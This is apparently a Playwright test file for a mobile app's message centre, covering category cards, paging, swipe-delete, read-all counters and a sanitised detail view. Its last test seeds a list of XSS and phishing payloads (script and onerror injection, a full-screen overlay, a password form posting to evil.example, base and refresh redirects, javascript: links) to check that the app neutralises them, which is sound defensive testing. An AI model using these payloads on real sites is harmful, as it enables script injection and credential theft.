// Message categories from the websocket, paged lists, read and delete with live counters, and a safe detail page.
import type { Page } from '@playwright/test';
import { test, expect, signInAs, ACCOUNTS } from './fixtures';

const HOME = 'pages/message/homeIndex';
const LIST = 'pages/message/msg-list';
const DETAIL = 'pages/message/msg-detail';
const LIST_API = '/zqapi/api/system/Message?';

interface SeedMessage {
  id: string;
  userId: string;
  category: string;
  isRead: number;
  [key: string]: unknown;
}

const cards = (page: Page) => page.locator(`[data-page="${HOME}"] [data-test="msg-category"]`);
const rows = (page: Page) => page.locator(`[data-page="${LIST}"] [data-test="msg-row"]`);
const row = (page: Page, id: string) => page.locator(`[data-page="${LIST}"] [data-test="msg-row"][data-id="${id}"]`);
// the workbench stays mounted under the other pages; its badge shows the store's count
const badge = (page: Page) => page.locator('[data-page="pages/control/index"] [data-test="workbench-badge"] .van-badge');

async function openMessages(page: Page, account: string = ACCOUNTS.operator): Promise<void> {
  await signInAs(page, account);
  await page.goto('/');
  await expect(page.locator('[data-page="pages/control/index"] [data-test="apply-group"]').first()).toBeVisible();
  await page.getByRole('tab', { name: '消息' }).click();
  await expect(page.locator(`[data-page="${HOME}"]`)).toBeVisible();
}

async function openList(page: Page, code: string): Promise<void> {
  await cards(page)
    .and(page.locator(`[data-code="${code}"]`))
    .click();
  await expect(rows(page).first()).toBeVisible();
}

/** Scrolls the list to its end the way a finger does: away from the end first, then onto it. */
async function scrollToEnd(page: Page): Promise<void> {
  const scroller = page.locator(`[data-page="${LIST}"] .qm-page__scroll`);
  await scroller.evaluate((el) => (el.scrollTop = Math.max(0, el.scrollHeight - el.clientHeight - 400)));
  await page.waitForTimeout(100);
  await scroller.evaluate((el) => (el.scrollTop = el.scrollHeight));
}

/** A left swipe on a row, with real touches. */
async function swipeLeft(page: Page, id: string): Promise<void> {
  const box = (await row(page, id).boundingBox())!;
  const y = box.y + box.height / 2;
  const x = box.x + box.width - 40;
  const cdp = await page.context().newCDPSession(page);
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x, y }] });
  for (let i = 1; i <= 8; i += 1)
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x: x - i * 20, y }] });
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
  await cdp.detach();
}

// a closed row's button peeks into the screen's edge; an open one is wholly on it
const deleteButton = (page: Page, id: string) => row(page, id).getByRole('button', { name: '删除' });

/** Swipes until the row is open: touches sent right after a page opens can miss it. */
async function swipeOpen(page: Page, id: string): Promise<void> {
  await expect(async () => {
    await swipeLeft(page, id);
    await expect(deleteButton(page, id)).toBeInViewport({ ratio: 1, timeout: 1000 });
  }).toPass({ timeout: 8000 });
}

const categoryCases: [string, string, string[]][] = [
  ['operator', ACCOUNTS.operator, ['advanceMsg', 'double', 'mobpost', 'signMsg']],
  ['foreman', ACCOUNTS.foreman, ['advanceMsg', 'mobpost']],
  ['account without messages', ACCOUNTS.hidden, []],
];

for (const [name, account, codes] of categoryCases) {
  test(`categories of the ${name} come from the websocket, empty ones left out`, async ({ page }) => {
    await openMessages(page, account);
    if (codes.length) await expect(cards(page)).toHaveCount(codes.length);
    else await expect(page.locator(`[data-page="${HOME}"] [data-test="msg-empty"]`)).toBeVisible();
    expect(await cards(page).evaluateAll((els) => els.map((e) => e.getAttribute('data-code')))).toEqual(codes);
  });
}

test('a list pages by 20 to its end and asks for no page past it', async ({ page }) => {
  await openMessages(page);
  const pages: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes(LIST_API)) pages.push(new URL(r.url()).searchParams.get('currentPage') ?? '');
  });
  await openList(page, 'advanceMsg');
  await expect(page.locator(`[data-page="${LIST}"]`).getByText('工单消息', { exact: true })).toBeVisible();
  await expect(rows(page)).toHaveCount(20);
  await scrollToEnd(page);
  await expect(rows(page)).toHaveCount(40);
  await scrollToEnd(page);
  await expect(rows(page)).toHaveCount(45);
  await scrollToEnd(page);
  await page.waitForTimeout(500);
  expect(pages).toEqual(['1', '2', '3']);
  const ids = await rows(page).evaluateAll((els) => els.map((e) => e.getAttribute('data-id')));
  expect(new Set(ids).size).toBe(45);
});

test('a failed page is asked for again on the next scroll', async ({ page, mock }) => {
  await openMessages(page);
  await openList(page, 'advanceMsg');
  await expect(rows(page)).toHaveCount(20);
  await mock.fault({ path: '/api/system/Message', code: 500, msg: '消息服务暂不可用' });
  await scrollToEnd(page);
  await expect(page.getByText('消息服务暂不可用')).toBeVisible();
  await expect(rows(page)).toHaveCount(20);
  const retry = page.waitForRequest((r) => r.url().includes(LIST_API) && r.url().includes('currentPage=2'));
  await scrollToEnd(page);
  await retry;
  await expect(rows(page)).toHaveCount(40);
});

test('swipe-delete: rows open independently, the row goes and the counters follow', async ({ page }) => {
  await openMessages(page);
  await expect(badge(page)).toHaveText('18');
  await openList(page, 'advanceMsg');
  await swipeOpen(page, 'm-adv-001');
  await swipeOpen(page, 'm-adv-002');
  // touching the second row left the first one open
  await expect(deleteButton(page, 'm-adv-001')).toBeInViewport({ ratio: 1 });
  await deleteButton(page, 'm-adv-001').click();
  await expect(page.getByText('删除成功')).toBeVisible();
  await expect(row(page, 'm-adv-001')).toHaveCount(0);
  await expect(badge(page)).toHaveText('17');
});

test('"全部已读" clears the dots of the list and the server counts follow', async ({ page }) => {
  await openMessages(page);
  await openList(page, 'advanceMsg');
  await expect(page.locator(`[data-page="${LIST}"] [data-test="msg-unread"]`)).toHaveCount(12);
  await page.locator(`[data-page="${LIST}"] [data-test="read-all"]`).click();
  await expect(page.locator(`[data-page="${LIST}"] [data-test="msg-unread"]`)).toHaveCount(0);
  await expect(badge(page)).toHaveText('6');
  await page.locator(`[data-page="${LIST}"] [data-test="msg-list-back"]`).click();
  await expect(cards(page).and(page.locator('[data-code="advanceMsg"]')).locator('[data-test="msg-card-dot"]')).toHaveCount(0);
  await expect(cards(page).and(page.locator('[data-code="double"]')).locator('[data-test="msg-card-dot"]')).toHaveCount(1);
});

test('a new message on the server raises the badge and adds its category live', async ({ page, mock }) => {
  await openMessages(page, ACCOUNTS.foreman);
  await expect(cards(page)).toHaveCount(2);
  await expect(badge(page)).toHaveText('3');
  const all = await mock.state<SeedMessage[]>('db', { name: 'messages' });
  const foremanId = all.find((m) => m.id.startsWith('m-f'))!.userId;
  const now = new Date().toISOString().slice(0, 19).replace('T', ' ');
  all.push({
    id: 'm-live-1',
    userId: foremanId,
    category: 'signMsg',
    isRead: 0,
    title: '《带钢车间检修计划》待您签署',
    creatorUser: '在线签',
    creatorTime: now,
    lastModifyTime: now,
    type: 5,
    bodyText: JSON.stringify({ pkid: 'SG-live', msg: '<p>请签署</p>', messageSource: 0 }),
  });
  await mock.seed('messages', all);
  await mock.notify(ACCOUNTS.foreman);
  await expect(badge(page)).toHaveText('4');
  await expect(cards(page)).toHaveCount(3);
  await expect(cards(page).and(page.locator('[data-code="signMsg"]'))).toContainText('《带钢车间检修计划》待您签署');
});

test('taps by list type: 4 fetches and opens the work order, a plain-text body opens nothing, 3 opens at once', async ({
  page,
}) => {
  await openMessages(page);
  await openList(page, 'advanceMsg');
  const reads: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes('/Message/ReadInfo/')) reads.push(r.url().split('/').pop()!);
  });

  await row(page, 'm-adv-003').click();
  await expect(row(page, 'm-adv-003').locator('[data-test="msg-unread"]')).toHaveCount(0);
  await expect(page.locator(`[data-page="${LIST}"]`)).toBeVisible();
  await expect(page.getByText(/页面不存在/)).toHaveCount(0);

  await row(page, 'm-adv-001').click();
  const order = 'subpackage/workOrderSubmit/pages/order-detail';
  await expect(page.locator(`[data-page="${order}"]`).or(page.getByText(`页面不存在：${order}`))).toBeVisible();
  expect(reads).toEqual(['m-adv-003', 'm-adv-001']);

  await page.goto('about:blank');
  await page.goto('/');
  await page.getByRole('tab', { name: '消息' }).click();
  await openList(page, 'mobpost');
  await row(page, 'm-sft-001').click();
  const home = 'subpackage/MobilePosition/pages/index';
  await expect(page.locator(`[data-page="${home}"]`).or(page.getByText(`页面不存在：${home}`))).toBeVisible();
  expect(reads).toEqual(['m-adv-003', 'm-adv-001']);
});

test('a list of another type opens the detail; a body with a script and onerror shows text and runs nothing', async ({
  page,
}) => {
  await signInAs(page, ACCOUNTS.operator);
  await page.goto(`/#/${LIST}?type=2&title=${encodeURIComponent('安全双控消息')}`);
  await expect(rows(page)).toHaveCount(6);
  await row(page, 'm-dbl-003').click();
  const detail = page.locator(`[data-page="${DETAIL}"]`);
  await expect(detail.getByText('双控系统升级说明')).toBeVisible();
  await expect(detail.getByText('系统名称：安全双控系统')).toBeVisible();
  await expect(detail.getByText('系统将于周六 22:00 升级。')).toBeVisible();
  await expect(detail.getByText('升级期间暂停隐患上报。')).toBeVisible();
  const content = detail.locator('[data-test="msg-content"]');
  await expect(content.locator('script')).toHaveCount(0);
  expect(await content.locator('img').evaluateAll((els) => els.map((e) => e.getAttribute('onerror')))).toEqual([null]);
  await page.waitForTimeout(500);
  expect(await page.evaluate(() => (window as unknown as { __qmInjected?: boolean }).__qmInjected)).toBeUndefined();
});

test('a tap on a row swiped open still opens the message', async ({ page }) => {
  await signInAs(page, ACCOUNTS.operator);
  await page.goto(`/#/${LIST}?type=2&title=${encodeURIComponent('安全双控消息')}`);
  await expect(rows(page)).toHaveCount(6);
  await swipeOpen(page, 'm-dbl-001');
  await row(page, 'm-dbl-001').getByText('隐患整改通知：连铸平台护栏松动').click();
  await expect(page.locator(`[data-page="${DETAIL}"]`).getByText('系统名称：安全双控系统')).toBeVisible();
});

test('deleting the first row and scrolling to the end shows every other message once', async ({ page }) => {
  await openMessages(page);
  await openList(page, 'advanceMsg');
  await expect(rows(page)).toHaveCount(20);
  await swipeOpen(page, 'm-adv-001');
  await deleteButton(page, 'm-adv-001').click();
  await expect(page.getByText('删除成功')).toBeVisible();
  await expect(rows(page)).toHaveCount(19);
  for (const count of [20, 40, 44]) {
    await scrollToEnd(page);
    await expect(rows(page)).toHaveCount(count);
  }
  const ids = await rows(page).evaluateAll((els) => els.map((e) => e.getAttribute('data-id')));
  expect(ids).toEqual(Array.from({ length: 44 }, (_, i) => `m-adv-${String(i + 2).padStart(3, '0')}`));
});

test('a hostile message body changes nothing outside its box, runs nothing, and its link opens the in-app web page', async ({
  page,
  mock,
  baseURL,
}) => {
  const hostile = [
    '<style>body{display:none}</style>',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#f00" data-test="cover">盖住</div>',
    '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
    '<img src="x" onerror="window.__qmInjected=true">',
    '<svg><script>window.__qmInjected=true</script></svg>',
    '<iframe srcdoc="<script>parent.__qmInjected=true</script>"></iframe>',
    '<base href="https://evil.example/">',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
    '<a href="javascript:window.__qmInjected=true" data-test="js-link">脚本链接</a>',
    '<a href="data:text/html,<script>alert(1)</script>">数据链接</a>',
    `<p>正文保留</p><a href="${baseURL}/demo-web/page1.html" target="_top">查看详情</a>`,
  ].join('');
  const all = await mock.state<SeedMessage[]>('db', { name: 'messages' });
  const operatorId = all.find((m) => m.id === 'm-dbl-001')!.userId;
  all.unshift({
    id: 'm-hostile',
    userId: operatorId,
    category: 'double',
    isRead: 0,
    title: '系统公告',
    creatorUser: '信息中心',
    creatorTime: '2027-01-01 08:00:00',
    lastModifyTime: '2027-01-01 08:00:00',
    type: 2,
    bodyText: JSON.stringify({ msg: hostile, messageSource: 0 }),
  });
  await mock.seed('messages', all);
  const offSite: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes('evil.example')) offSite.push(r.url());
  });

  await signInAs(page, ACCOUNTS.operator);
  await page.goto(`/#/${LIST}?type=2&title=${encodeURIComponent('安全双控消息')}`);
  await row(page, 'm-hostile').click();
  const detail = page.locator(`[data-page="${DETAIL}"]`);
  const content = detail.locator('[data-test="msg-content"]');
  await expect(content.getByText('正文保留')).toBeVisible();

  // the app around the box looks as before: body shown, its bar on top and tappable
  expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
  const title = detail.getByText('消息详情');
  await expect(title).toBeVisible();
  const box = (await title.boundingBox())!;
  const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.textContent ?? '', [box.x + box.width / 2, box.y + box.height / 2]);
  expect(hit).toContain('消息详情');
  await expect(content.locator('style, form, input, button, script, svg, iframe, base, meta, [style], [onerror]')).toHaveCount(0);
  await expect(content.locator('[data-test="cover"]')).toHaveCount(0);
  expect(await page.evaluate(() => document.baseURI)).toBe(new URL(page.url()).href);

  // links to anything but http(s) are dead text
  await content.getByText('脚本链接').click();
  await page.waitForTimeout(1200);
  expect(await page.evaluate(() => (window as unknown as { __qmInjected?: boolean }).__qmInjected)).toBeUndefined();
  await expect(detail).toBeVisible();
  expect(offSite).toEqual([]);

  // a web link opens inside the app, which stays where it is
  const appUrl = new URL(page.url()).origin;
  await content.getByText('查看详情').click();
  const web = page.locator('[data-page="pages/common/webpage/webpage-app"]');
  await expect(web.locator('[data-test="webview"]')).toHaveAttribute('src', `${baseURL}/demo-web/page1.html`);
  await expect(web.locator('[data-test="webpage-title"]')).toHaveText('查看详情');
  expect(new URL(page.url()).origin).toBe(appUrl);
  await page.locator('[data-test="webpage-close"]').click();
  await expect(detail).toBeVisible();
});
